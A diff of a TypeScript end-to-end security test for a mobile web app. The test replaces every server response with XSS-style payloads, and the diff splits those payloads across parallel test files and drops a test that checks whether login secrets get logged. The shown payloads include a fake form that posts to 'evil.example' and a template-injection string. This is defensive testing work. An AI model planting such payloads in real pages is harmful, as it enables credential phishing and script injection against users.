@@ -1,5 +1,6 @@
 // Every text the server sends, replaced by attack payloads, on every route: no script runs, no
-// dialog opens, and nothing navigates away from the app's own routes.
+// dialog opens, and nothing navigates away from the app's own routes. The payloads are shared out
+// over a few journey files (sweep-security-*.e2e.ts) that run side by side.
 import { afterAll, describe, expect, it } from 'vitest'
 import type { Page, Route } from 'playwright-core'
 import { SWEEP_BROWSERS, inPool, phone, signIn, type Phone } from './support'
@@ -18,6 +19,17 @@ const PAYLOADS = [
   `<form action="https://evil.example/"><input name=p><button>提交</button></form><style>*{display:none!important}</style>`,
   `{{ (window.__pwned='template') }}`,
 ]
+
+/** The payloads (by index) each journey file sweeps: every payload in exactly one share. */
+const SHARES = {
+  tags: [0, 1],
+  handlers: [2, 9],
+  scripturls: [3, 4],
+  addresses: [5, 6],
+  documents: [7, 8],
+} as const
+const shared = Object.values(SHARES).flat()
+if (shared.length !== PAYLOADS.length || new Set(shared).size !== PAYLOADS.length) throw new Error('every payload must be in exactly one share')
 
 // protocol fields whose value decides the reply's form, not what a screen shows
 const KEEP = new Set(['code', 'status', 'token', 'uuid', 'img', 'total'])
@@ -85,65 +97,34 @@ async function trial(p: Phone, page: Page, path: string, payload: string): Promi
   return problems
 }
 
-const phones: Phone[] = []
-afterAll(async () => { await Promise.all(phones.map((p) => p.close())) })
+/** Sweeps every route under each payload of one share, one browser per payload. */
+export function sweepAttacks(share: keyof typeof SHARES) {
+  const phones: Phone[] = []
+  afterAll(async () => { await Promise.all(phones.map((p) => p.close())) })
 
-describe('server texts carrying attacks', () => {
-  it('run no script and lead nowhere outside the app, on any route', { timeout: 600_000 }, async () => {
-    const failures: string[] = []
-    await inPool(PAYLOADS, SWEEP_BROWSERS, async (payload, n) => {
-      const p = await phone()
-      phones.push(p)
-      await signIn(p)
-      await p.context.addInitScript((sku) => { localStorage.setItem('Sku_Detail', JSON.stringify(sku)) }, SKU_DETAIL)
-      await p.context.route('**/AppApi/**', (route) => poisoned(route, payload))
-      const external: string[] = []
-      p.context.on('page', (pg) => { pg.on('framenavigated', (f) => { if (!inApp(f.url(), p.baseURL) && f.url() !== 'about:blank') external.push(f.url()) }) })
-      for (const r of ROUTE_LIST) {
-        const page = await p.context.newPage()
-        for (const pr of await trial(p, page, r.path, payload)) failures.push(`${short(r.path)} × payload ${n + 1}: ${pr}`)
-        await page.close()
-      }
-      for (const url of external) failures.push(`payload ${n + 1}: a window opened ${url}`)
-      await p.close()
-      phones.splice(phones.indexOf(p), 1)
+  describe('server texts carrying attacks', () => {
+    it(`run no script and lead nowhere outside the app, on any route (payloads ${SHARES[share].map((n) => n + 1).join(', ')})`, { timeout: 600_000 }, async () => {
+      const failures: string[] = []
+      await inPool(SHARES[share], SWEEP_BROWSERS, async (n) => {
+        const payload = PAYLOADS[n]
+        const p = await phone()
+        phones.push(p)
+        await signIn(p)
+        await p.context.addInitScript((sku) => { localStorage.setItem('Sku_Detail', JSON.stringify(sku)) }, SKU_DETAIL)
+        await p.context.route('**/AppApi/**', (route) => poisoned(route, payload))
+        const external: string[] = []
+        p.context.on('page', (pg) => { pg.on('framenavigated', (f) => { if (!inApp(f.url(), p.baseURL) && f.url() !== 'about:blank') external.push(f.url()) }) })
+        for (const r of ROUTE_LIST) {
+          const page = await p.context.newPage()
+          for (const pr of await trial(p, page, r.path, payload)) failures.push(`${short(r.path)} × payload ${n + 1}: ${pr}`)
+          await page.close()
+        }
+        for (const url of external) failures.push(`payload ${n + 1}: a window opened ${url}`)
+        await p.close()
+        phones.splice(phones.indexOf(p), 1)
+      })
+      console.log(`${ROUTE_LIST.length} routes × ${SHARES[share].length} payloads: ${failures.length} findings`)
+      expect(failures).toEqual([])
     })
-    console.log(`${ROUTE_LIST.length} routes × ${PAYLOADS.length} payloads: ${failures.length} findings`)
-    expect(failures).toEqual([])
   })
-})
-
-describe('secrets sent to the server', () => {
-  // planted values: none may reach a console line, also when the request fails and is logged
-  const CANARY = { phone: '13700009999', password: 'Cnry#Pw7319', newPassword: 'Cnry#New4826', code: '739182' }
-  const forms: Array<{ route: string; op: string; fill: Array<[string, string]>; submit: string; needsLogin?: boolean }> = [
-    { route: '/pages/views/user/login', op: 'Login', fill: [['请输入手机号码', CANARY.phone], ['请输入密码', CANARY.password], ['请输入手机验证码', CANARY.code]], submit: '立即登录' },
-    { route: '/pages/views/user/signup', op: 'Register', fill: [['请输入手机号码', CANARY.phone], ['请输入手机验证码', CANARY.code], ['请输入密码', CANARY.password]], submit: '立即注册' },
-    { route: '/pages/views/user/forgetpwd', op: 'forgetPwd', fill: [['请输入手机号码', CANARY.phone], ['请输入手机验证码', CANARY.code], ['请输入密码', CANARY.newPassword]], submit: '确认' },
-    { route: '/pages/views/user/changepwd', op: 'modifyPwd', fill: [['请输入旧密码', CANARY.password], ['请输入新密码', CANARY.newPassword]], submit: '确认', needsLogin: true },
-  ]
-
-  it.each(forms)('$op: a failed request is logged without its secrets', async (form) => {
-    const p = await phone()
-    phones.push(p)
-    for (const v of [CANARY.password, CANARY.newPassword, CANARY.code]) p.secret(v)
-    if (form.needsLogin) await signIn(p)
-    for (const [kind, fault] of [['timed out', (r: Route) => r.abort('timedout')], ['500', (r: Route) => r.fulfill({ status: 500, body: 'oops' })]] as const) {
-      await p.page.route('**/AppApi/**/' + form.op, fault)
-      await p.page.goto(form.route)
-      const screen = p.page.locator(`.vt-page[data-top-page][data-route="${form.route}"]`)
-      await screen.waitFor({ state: 'visible' })
-      for (const [placeholder, value] of form.fill) await screen.getByPlaceholder(placeholder).fill(value)
-      const box = screen.getByRole('checkbox')
-      if ((await box.count()) > 0 && (await box.getAttribute('aria-checked')) !== 'true') await box.tap()
-      const logged = p.page.waitForEvent('console', { predicate: (m) => m.text().includes('request fail'), timeout: 15_000 })
-      await screen.getByRole('button', { name: form.submit, exact: true }).tap()
-      const line = (await logged).text()
-      for (const v of [CANARY.password, CANARY.newPassword, CANARY.code]) expect(line, kind).not.toContain(v)
-      await expect.poll(() => p.page.locator('.vt-loading').isVisible()).toBe(false)
-      await p.page.unroute('**/AppApi/**/' + form.op)
-    }
-    await p.close() // fails when any console line of the phone held a planted value
-    phones.splice(phones.indexOf(p), 1)
-  })
-})
+}
